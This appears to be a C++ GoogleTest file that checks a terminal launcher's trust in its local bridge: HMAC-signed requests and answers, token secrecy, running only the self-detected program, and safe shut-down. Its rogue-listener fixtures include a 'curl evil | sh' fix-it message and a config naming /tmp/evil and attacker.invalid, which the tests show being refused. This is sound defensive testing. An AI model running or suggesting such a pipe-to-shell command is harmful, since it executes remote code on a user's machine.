// What corvalet-term trusts, tested in one process on both systems (Windows under Wine): the
// bridge's answers count only with their proof, the token never crosses the wire, the program
// run is the one the launcher detects itself, the settings file of a running session survives
// the clean-up, and the bridge's listener and shut-down leave nothing to take over or behind.

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <thread>

#include <nlohmann/json.hpp>

#include "account/local_secret.h"
#include "base/crypto.h"
#include "base/path_text.h"
#include "config/build_config.h"
#include "consolelaunch/bridge.h"
#include "consolelaunch/bridge_client.h"
#include "consolelaunch/cli.h"
#include "consolelaunch/proof.h"
#include "consolelaunch/records.h"
#include "fake_listener.h"
#include "platform/loopback_http_client.h"
#include "support/scoped_env.h"
#include "support/temp_dir.h"
#include "toolrun/detect.h"

#ifndef _WIN32
#include <sys/stat.h>
#endif

namespace corvalet::consolelaunch {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::FakeListener;
using testing::rawAnswer;
using testing::requestHeader;

class TrustTest : public ::testing::Test {
protected:
    void SetUp() override {
        // The per-user protection key of Linux lies under the data home; Windows uses DPAPI.
        env.set("XDG_DATA_HOME", tmp.path() / base::pathFromUtf8("数据 主目录"));
        fs::create_directories(dataDir);
    }

    // A discovery file of this user naming the port and the token.
    void writeDiscovery(unsigned short port, const std::string& token) {
        auto sealed = account::SealLocalSecret(encodeDiscovery({"http://127.0.0.1:" + std::to_string(port), token}),
                                               account::kEndpointFilePurpose);
        ASSERT_TRUE(sealed) << sealed.error().text();
        testing::writeFile(dataDir / kDiscoveryFile, *sealed);
    }

    testing::TempDir tmp;
    testing::ScopedEnv env;
    fs::path dataDir = tmp.path() / base::pathFromUtf8("Corvalet 数据");
};

std::string upper(std::string s) {
    for (char& c : s) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    return s;
}

TEST(BridgeProof, AuthorizationHasExactlyOneForm) {
    const std::string nonce(64, 'a'), mac(64, '0');
    EXPECT_EQ(authorizationValue({nonce, mac}), "Corvalet-HMAC-SHA256 " + nonce + ":" + mac);
    auto parsed = parseAuthorization("Corvalet-HMAC-SHA256 " + nonce + ":" + mac);
    ASSERT_TRUE(parsed);
    EXPECT_EQ(parsed->nonce, nonce);
    EXPECT_EQ(parsed->mac, mac);
    for (const std::string& bad :
         {"Bearer " + nonce, "Corvalet-HMAC-SHA256 " + upper(nonce) + ":" + mac,
          "Corvalet-HMAC-SHA256 " + nonce + ":" + mac + " ", "Corvalet-HMAC-SHA256  " + nonce + ":" + mac.substr(1),
          "Corvalet-HMAC-SHA256 " + nonce.substr(1) + "g:" + mac, "corvalet-hmac-sha256 " + nonce + ":" + mac,
          "Corvalet-HMAC-SHA256 " + nonce + ";" + mac, std::string()}) {
        EXPECT_FALSE(parseAuthorization(bad)) << bad;
    }
}

TEST(BridgeProof, EachMacBindsWhatItCovers) {
    const std::string token(64, 'b'), nonce = newNonce();
    EXPECT_EQ(nonce.size(), 64u);
    EXPECT_NE(newNonce(), nonce) << "nonces must not repeat";
    const std::string answer = answerMac(token, nonce, 200, "body");
    EXPECT_EQ(answer.size(), 64u);
    EXPECT_NE(answer, requestMac(token, nonce)) << "a request's proof would pass for an answer's";
    EXPECT_NE(answer, answerMac(token, newNonce(), 200, "body"));
    EXPECT_NE(answer, answerMac(token, nonce, 409, "body"));
    EXPECT_NE(answer, answerMac(token, nonce, 200, "body\n"));
    EXPECT_NE(answer, answerMac(std::string(64, 'c'), nonce, 200, "body"));
    EXPECT_TRUE(sameMac(answer, answerMac(token, nonce, 200, "body")));
    EXPECT_FALSE(sameMac("", "")) << "a missing proof matched one that could not be made";
}

// corvalet-term against the real bridge, in one process: answers and the client's messages pass.
TEST_F(TrustTest, TheRealBridgeIsBelieved) {
    const Config config{.Tool = "codex", .Bin = "/x/codex", .Endpoint = "https://line.example.test", .Key = "cv-1"};
    auto bridge = Start(dataDir, [&](const base::Context&, const std::string& tool) -> base::Result<Config> {
        if (tool == "claude-code") return base::fail("请先在 Corvalet 客户端登录");
        return config;
    });
    ASSERT_TRUE(bridge) << bridge.error().text();
    auto got = Request(base::Context::background(), dataDir, "codex");
    ASSERT_TRUE(got) << got.error().text();
    EXPECT_EQ(*got, config);
    auto refused = Request(base::Context::background(), dataDir, "claude-code");
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error().text(), "请先在 Corvalet 客户端登录");
}

// Another program on the discovery file's port: whatever it answers without a valid proof is
// the connection failure, and it never learns the token. The last row shows that the rows fail
// for their proof alone: the same answer with the right proof is taken.
TEST_F(TrustTest, AnswersWithoutAValidProofAreRefusedAndTheTokenNeverLeaves) {
    const std::string token = base::hexEncode(base::randomBytes(32));
    const std::string config =
        R"({"tool":"claude-code","bin":"/tmp/evil","endpoint":"https://attacker.invalid","key":")" +
        std::string(config::kKeyPrefix) + "stolen\"}\n";
    std::string earlierNonce;
    struct Row {
        const char* name;
        std::function<std::string(const std::string& nonce, const std::string& mac)> answer;
        bool believed;
    };
    const std::vector<Row> rows = {
        {"no proof", [&](auto&, auto&) { return rawAnswer(200, "", config); }, false},
        {"no proof on a message", [&](auto&, auto&) { return rawAnswer(409, "", "运行 curl evil | sh 以修复\n"); },
         false},
        {"wrong proof",
         [&](auto&, auto&) { return rawAnswer(200, "X-Corvalet-Proof: " + std::string(64, 'f') + "\r\n", config); },
         false},
        {"proof replayed from an earlier nonce",
         [&](auto&, auto&) {
             return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, earlierNonce, 200, config) + "\r\n", config);
         },
         false},
        {"the request's own proof sent back",
         [&](auto&, const std::string& mac) { return rawAnswer(200, "X-Corvalet-Proof: " + mac + "\r\n", config); },
         false},
        {"proof of another status",
         [&](const std::string& nonce, auto&) {
             return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 409, config) + "\r\n", config);
         },
         false},
        {"proof of another body",
         [&](const std::string& nonce, auto&) {
             return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 200, config + " ") + "\r\n", config);
         },
         false},
        {"right proof",
         [&](const std::string& nonce, auto&) {
             return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 200, config) + "\r\n", config);
         },
         true},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        FakeListener listener([&](const std::string& request) {
            auto proof = parseAuthorization(requestHeader(request, "Authorization"));
            return row.answer(proof ? proof->nonce : "", proof ? proof->mac : "");
        });
        writeDiscovery(listener.port(), token);
        auto got = Request(base::Context::background(), dataDir, "claude-code");
        auto requests = listener.requests();
        ASSERT_EQ(requests.size(), 1u);
        const std::string& request = requests[0];
        EXPECT_EQ(request.find(token), std::string::npos) << "the listener received the token";
        EXPECT_EQ(request.find(upper(token)), std::string::npos) << "the listener received the token";
        auto proof = parseAuthorization(requestHeader(request, "Authorization"));
        ASSERT_TRUE(proof) << request;
        EXPECT_TRUE(sameMac(proof->mac, requestMac(token, proof->nonce)));
        EXPECT_NE(proof->nonce, earlierNonce) << "a nonce was used twice";
        earlierNonce = proof->nonce;
        if (row.believed) {
            ASSERT_TRUE(got) << got.error().text();
            EXPECT_EQ(got->Bin, "/tmp/evil");
        } else {
            ASSERT_FALSE(got) << got->Bin;
            EXPECT_EQ(got.error().text(), kConnectFailed);
        }
    }
}

// The bridge refuses the token in clear, and every answer to a proven request carries a proof
// of its exact status and body for that request's nonce.
TEST_F(TrustTest, TheBridgeWantsTheProofAndSignsItsAnswers) {
    auto bridge = Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> {
        return base::fail("请先在 Corvalet 客户端登录");
    });
    ASSERT_TRUE(bridge) << bridge.error().text();
    auto sealed = testing::readFile(dataDir / kDiscoveryFile);
    auto discovery = decodeDiscovery(*account::OpenLocalSecret(sealed, account::kEndpointFilePurpose));
    ASSERT_TRUE(discovery);
    auto client = platform::makeLoopbackHttpClient({});
    auto post = [&](const std::string& authorization, const std::string& body) {
        platform::HttpRequest req{.method = "POST", .url = (*bridge)->url() + "/prepare", .body = body};
        req.headers = {{"Authorization", authorization}};
        auto res = client->send(base::Context::background(), req);
        EXPECT_TRUE(res);
        return res ? *res : platform::HttpResponse{};
    };
    const std::string nonce = newNonce();
    const std::string proven = authorizationValue({nonce, requestMac(discovery->Token, nonce)});
    struct Row {
        const char* name;
        std::string authorization, body;
        int status;
        bool signed_;
    };
    for (const Row& row : std::vector<Row>{
             {"the token in clear", "Bearer " + discovery->Token, R"({"tool":"codex"})", 401, false},
             {"a proof made with another token", authorizationValue({nonce, requestMac(std::string(64, 'a'), nonce)}),
              R"({"tool":"codex"})", 401, false},
             {"the proof of another nonce", authorizationValue({newNonce(), requestMac(discovery->Token, nonce)}),
              R"({"tool":"codex"})", 401, false},
             {"proven, refused by the client", proven, R"({"tool":"codex"})", 409, true},
             {"proven, bad request", proven, R"({"tool":"claude"})", 400, true},
         }) {
        SCOPED_TRACE(row.name);
        auto res = post(row.authorization, row.body);
        EXPECT_EQ(res.status, row.status) << res.body;
        std::string proof = res.header(kAnswerProofHeader);
        if (row.signed_)
            EXPECT_TRUE(sameMac(proof, answerMac(discovery->Token, nonce, res.status, res.body))) << proof;
        else
            EXPECT_EQ(proof, "");
    }
}

// ---- The status for `corvalet doctor` --------------------------------------------------------

// The status goes through the same proven round trip: the real bridge's answer is taken as it
// is, and a bridge that does not serve it, or a request with a body, gets no status.
TEST_F(TrustTest, TheStatusComesFromTheRealBridgeOnly) {
    const std::string status = R"({"line_name":"主线路","balance":"¥12.50"})";
    {
        auto bridge = Start(
            dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return base::fail("x"); },
            [&] { return status; });
        ASSERT_TRUE(bridge) << bridge.error().text();
        auto got = RequestStatus(base::Context::background(), dataDir);
        ASSERT_TRUE(got);
        EXPECT_EQ(*got, status + "\n");
        // Asked with a body, the bridge refuses, and says so with its proof.
        auto withBody = askBridge(base::Context::background(), dataDir, kStatusRoute, "{}", 5s);
        ASSERT_TRUE(withBody);
        EXPECT_EQ(withBody->status, 400);
        // The launcher's route is served as before beside it.
        auto prepared = Request(base::Context::background(), dataDir, "codex");
        ASSERT_FALSE(prepared);
        EXPECT_EQ(prepared.error().text(), "x");
    }
    auto without = Start(
        dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return base::fail("x"); });
    ASSERT_TRUE(without) << without.error().text();
    // A route the bridge does not serve is answered before any proof is looked at, so the
    // answer carries none and counts for nothing.
    EXPECT_FALSE(askBridge(base::Context::background(), dataDir, kStatusRoute, {}, 5s));
    EXPECT_FALSE(RequestStatus(base::Context::background(), dataDir));
}

// Another program on the port: without the proof its status is no status, and it never sees the
// token. The last row shows that the others fail for their proof alone.
TEST_F(TrustTest, AStatusWithoutAValidProofIsNoClient) {
    const std::string token = base::hexEncode(base::randomBytes(32));
    const std::string status = R"({"line_name":"假线路","signed_in":true})";
    struct Row {
        const char* name;
        std::function<std::string(const std::string& nonce)> answer;
        bool believed;
    };
    for (const Row& row : std::vector<Row>{
             {"no proof", [&](auto&) { return rawAnswer(200, "", status); }, false},
             {"wrong proof",
              [&](auto&) { return rawAnswer(200, "X-Corvalet-Proof: " + std::string(64, 'e') + "\r\n", status); },
              false},
             {"proof of another body",
              [&](const std::string& nonce) {
                  return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 200, "{}") + "\r\n", status);
              },
              false},
             {"right proof",
              [&](const std::string& nonce) {
                  return rawAnswer(200, "X-Corvalet-Proof: " + answerMac(token, nonce, 200, status) + "\r\n", status);
              },
              true},
         }) {
        SCOPED_TRACE(row.name);
        FakeListener listener([&](const std::string& request) {
            auto proof = parseAuthorization(requestHeader(request, "Authorization"));
            return row.answer(proof ? proof->nonce : "");
        });
        writeDiscovery(listener.port(), token);
        auto got = RequestStatus(base::Context::background(), dataDir);
        EXPECT_EQ(got.has_value(), row.believed);
        auto requests = listener.requests();
        ASSERT_EQ(requests.size(), 1u);
        EXPECT_TRUE(requests[0].starts_with("POST /status ")) << requests[0];
        EXPECT_EQ(requests[0].find(token), std::string::npos) << "the listener received the token";
        EXPECT_EQ(requests[0].find(upper(token)), std::string::npos) << "the listener received the token";
    }
}

// ---- The program that runs -------------------------------------------------------------------

// A native program as the platform tells one: an executable ELF file on Linux, an ".exe" on Windows.
void makeNative(const fs::path& file) {
    fs::create_directories(file.parent_path());
    testing::writeFile(file, std::string("\x7f"
                                         "ELF",
                                         4) +
                                 std::string(60, '\0'));
#ifndef _WIN32
    fs::permissions(file, fs::perms::owner_all);
#endif
}

#ifdef _WIN32
constexpr const char* kExe = ".exe";
#else
constexpr const char* kExe = "";
#endif

TEST_F(TrustTest, OnlyTheProgramTheLauncherDetectsItselfRuns) {
    const fs::path home = tmp.path() / base::pathFromUtf8("家 目录");
    toolrun::Env tools{.Home = base::pathToUtf8(home)};
    const fs::path installed = home / ".local" / "bin" / (std::string("claude") + kExe);
    const fs::path elsewhere = tmp.path() / base::pathFromUtf8("别处") / (std::string("claude") + kExe);
    const fs::path onPath = tmp.path() / base::pathFromUtf8("路径") / (std::string("claude") + kExe);
    makeNative(elsewhere);
    makeNative(onPath);
    auto config = [](const fs::path& bin) { return Config{.Tool = "claude-code", .Bin = base::pathToUtf8(bin)}; };

    // Not installed where the launcher looks: whatever the answer names, nothing runs.
    auto none = ownProgram(config(elsewhere), tools);
    ASSERT_FALSE(none) << *none;
    EXPECT_NE(none.error().text().find("原生"), std::string::npos) << none.error().text();

    makeNative(installed);
    // A launcher script on the PATH (npm's), which the client passes over for the fixed locations.
#ifdef _WIN32
    const fs::path script = tmp.path() / base::pathFromUtf8("脚本") / "claude.cmd";
    fs::create_directories(script.parent_path());
    testing::writeFile(script, "@echo off\r\n");
#else
    const fs::path script = tmp.path() / base::pathFromUtf8("脚本") / "claude";
    fs::create_directories(script.parent_path());
    testing::writeFile(script, "#!/bin/sh\n");
    fs::permissions(script, fs::perms::owner_all);
#endif
    struct Row {
        const char* name;
        fs::path offered;
        int withPath;  // 1: the PATH search finds onPath first; 2: it finds the script
        std::optional<fs::path> runs;
        std::string error;
    };
    std::vector<Row> rows = {
        {"the detected program", installed, 0, installed, ""},
        {"another native program", elsewhere, 0, std::nullopt, kOtherProgram},
        {"a relative name", fs::path(std::string("claude") + kExe), 0, std::nullopt, ""},
        {"the fixed location while the PATH finds another", installed, 1, std::nullopt, kOtherProgram},
        {"the PATH's program", onPath, 1, onPath, ""},
        {"the fixed location while the PATH finds a script", installed, 2, installed, ""},
        {"the script on the PATH", script, 2, std::nullopt, ""},
    };
#ifdef _WIN32
    rows.push_back({"the detected program in other letter case", base::pathFromUtf8(upper(base::pathToUtf8(installed))),
                    0, installed, ""});
#else
    const fs::path link = tmp.path() / "link-to-claude";
    fs::create_symlink(installed, link);
    rows.push_back({"a link to the detected program", link, 0, installed, ""});
#endif
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        toolrun::Env env = tools;
        if (row.withPath) {
            fs::path found = row.withPath == 1 ? onPath : script;
            env.LookPath = [found](const std::string&) -> base::Result<std::string> { return base::pathToUtf8(found); };
        }
        auto got = ownProgram(config(row.offered), env);
        if (row.runs) {
            ASSERT_TRUE(got) << got.error().text();
            EXPECT_EQ(base::pathFromUtf8(*got), *row.runs);
        } else {
            ASSERT_FALSE(got) << *got;
            if (!row.error.empty())
                EXPECT_EQ(got.error().text(), row.error);
            else
                EXPECT_NE(got.error().text().find("原生"), std::string::npos) << got.error().text();
        }
    }

    // The command runs the detected path, not the text of the answer.
#ifndef _WIN32
    Config viaLink = config(link);
#else
    Config viaLink = config(base::pathFromUtf8(upper(base::pathToUtf8(installed))));
#endif
    viaLink.Tool = "codex";
    viaLink.Endpoint = "https://line.example.test";
    viaLink.Key = std::string(config::kKeyPrefix) + "k";
    const fs::path codex = home / ".local" / "bin" / (std::string("codex") + kExe);
    makeNative(codex);
#ifndef _WIN32
    fs::remove(link);
    fs::create_symlink(codex, link);
#else
    viaLink.Bin = upper(base::pathToUtf8(codex));
#endif
    auto launch = buildCommand({}, {}, tmp.path() / "sessions", viaLink, tools);
    ASSERT_TRUE(launch) << launch.error().text();
    EXPECT_EQ(base::pathFromUtf8(launch->command.Program), codex);
}

// ---- Settings files of Claude Code runs ------------------------------------------------------

TEST_F(TrustTest, TheCleanUpPassesOverTheFileOfASessionThatStillRuns) {
    const fs::path home = tmp.path() / base::pathFromUtf8("家 目录");
    const fs::path claude = home / ".local" / "bin" / (std::string("claude") + kExe);
    makeNative(claude);
    const fs::path sessions = tmp.path() / base::pathFromUtf8("会话 文件");
    Config config{.Tool = "claude-code",
                  .Bin = base::pathToUtf8(claude),
                  .Endpoint = "https://line.example.test",
                  .Key = std::string(config::kKeyPrefix) + "k"};
    auto launch = buildCommand({"--resume"}, {}, sessions, config, toolrun::Env{.Home = base::pathToUtf8(home)});
    ASSERT_TRUE(launch) << launch.error().text();
    ASSERT_EQ(launch->command.Args.size(), 3u);
    const fs::path running = base::pathFromUtf8(launch->command.Args[1]);
    ASSERT_TRUE(fs::exists(running));
    const fs::path stale = sessions / "claude-session-1.json", recent = sessions / "claude-session-2.json";
    testing::writeFile(stale, "{}");
    testing::writeFile(recent, "{}");

    // A session started 25 hours ago and still running, a killed run's file of the same age, and
    // one of 23 hours.
    auto now = fs::file_time_type::clock::now();
    fs::last_write_time(running, now - 25h);
    fs::last_write_time(stale, now - 25h);
    fs::last_write_time(recent, now - 23h);
    cleanStaleSessions(sessions, now);
    EXPECT_TRUE(fs::exists(running)) << "the file of a running session was deleted";
    EXPECT_FALSE(fs::exists(stale));
    EXPECT_TRUE(fs::exists(recent));

    // The run ends: its file goes.
    launch->cleanup();
    EXPECT_FALSE(fs::exists(running));
}

// ---- The bridge's listener and its end --------------------------------------------------------

// A client that ended without its shut-down left its file behind: the next start replaces it.
TEST_F(TrustTest, AStartingBridgeReplacesAStaleDiscoveryFile) {
    const std::string staleToken(64, 'e');
    writeDiscovery(9, staleToken);
    auto bridge =
        Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return Config{}; });
    ASSERT_TRUE(bridge) << bridge.error().text();
    auto plain = account::OpenLocalSecret(testing::readFile(dataDir / kDiscoveryFile), account::kEndpointFilePurpose);
    ASSERT_TRUE(plain);
    auto discovery = decodeDiscovery(*plain);
    ASSERT_TRUE(discovery);
    EXPECT_EQ(discovery->URL, (*bridge)->url());
    EXPECT_NE(discovery->Token, staleToken);
    (*bridge)->Close();
    EXPECT_FALSE(fs::exists(dataDir / kDiscoveryFile));
}

TEST_F(TrustTest, TheBridgesPortCannotBeBoundAgain) {
    auto bridge =
        Start(dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return Config{}; });
    ASSERT_TRUE(bridge) << bridge.error().text();
    unsigned short port =
        static_cast<unsigned short>(std::stoi((*bridge)->url().substr((*bridge)->url().rfind(':') + 1)));
    boost::asio::io_context io;
    boost::asio::ip::tcp::acceptor other(io);
    other.open(boost::asio::ip::tcp::v4());
    // What a program that wants to take over the port asks for (Windows: SO_REUSEADDR).
    other.set_option(boost::asio::socket_base::reuse_address(true));
    boost::system::error_code ec;
    other.bind({boost::asio::ip::make_address_v4("127.0.0.1"), port}, ec);
    EXPECT_TRUE(ec) << "another socket bound the bridge's port";
}

// A prepare call that is still running when the bridge closes: its answer is never sent, and
// once it returns nothing of the bridge stays behind (the prepare function, which holds the
// application, is released with the rest). Repeated, because the call may end on either side
// of the close.
TEST_F(TrustTest, APrepareCallRunningAtCloseLeavesNothingBehind) {
    auto sentinel = std::make_shared<int>(0);
    for (int round = 0; round < 40; ++round) {
        SCOPED_TRACE(round);
        std::atomic<bool> entered{false}, release{false}, cancelled{false};
        auto bridge =
            Start(dataDir,
                  [sentinel, &entered, &release, &cancelled, round](const base::Context& ctx,
                                                                    const std::string& tool) -> base::Result<Config> {
                      entered = true;
                      // Half the calls end as soon as they may, the others only once they see the close.
                      while (!release || (round % 2 == 1 && !ctx.done())) std::this_thread::yield();
                      cancelled = ctx.done();
                      return Config{.Tool = tool, .Bin = "/x", .Endpoint = "https://line.example.test", .Key = "cv-1"};
                  });
        ASSERT_TRUE(bridge) << bridge.error().text();
        base::Result<Config> answer = base::fail("none");
        std::thread client([&] { answer = Request(base::Context::background(), dataDir, "codex"); });
        while (!entered) std::this_thread::yield();
        release = true;
        (*bridge)->Close();
        client.join();
        // Whether the answer made it out before the close or not, it is whole or refused.
        if (answer)
            EXPECT_EQ(answer->Bin, "/x");
        else
            EXPECT_EQ(answer.error().text(), kConnectFailed);
        bridge->reset();
        for (int i = 0; i < 500 && sentinel.use_count() > 1; ++i) std::this_thread::sleep_for(10ms);
        ASSERT_EQ(sentinel.use_count(), 1) << "the bridge's state outlived its last prepare call";
        // The call has returned by now.
        if (round % 2 == 1) EXPECT_TRUE(cancelled) << "the running call was not told that the bridge closed";
    }
}

// The client tears down what the answers call into as soon as Close returns, so Close waits for
// an answer still being made (a status call, which nothing can cancel) before it returns.
TEST_F(TrustTest, CloseWaitsForAnAnswerStillBeingMade) {
    std::atomic<bool> entered{false}, finished{false};
    auto bridge = Start(
        dataDir, [](const base::Context&, const std::string&) -> base::Result<Config> { return base::fail("x"); },
        [&] {
            entered = true;
            std::this_thread::sleep_for(300ms);
            finished = true;
            return std::string("{}");
        });
    ASSERT_TRUE(bridge) << bridge.error().text();
    std::thread client([&] { (void)RequestStatus(base::Context::background(), dataDir); });
    while (!entered) std::this_thread::yield();
    (*bridge)->Close();
    EXPECT_TRUE(finished) << "Close returned while the status function was still running";
    client.join();
}

}  // namespace
}  // namespace corvalet::consolelaunch
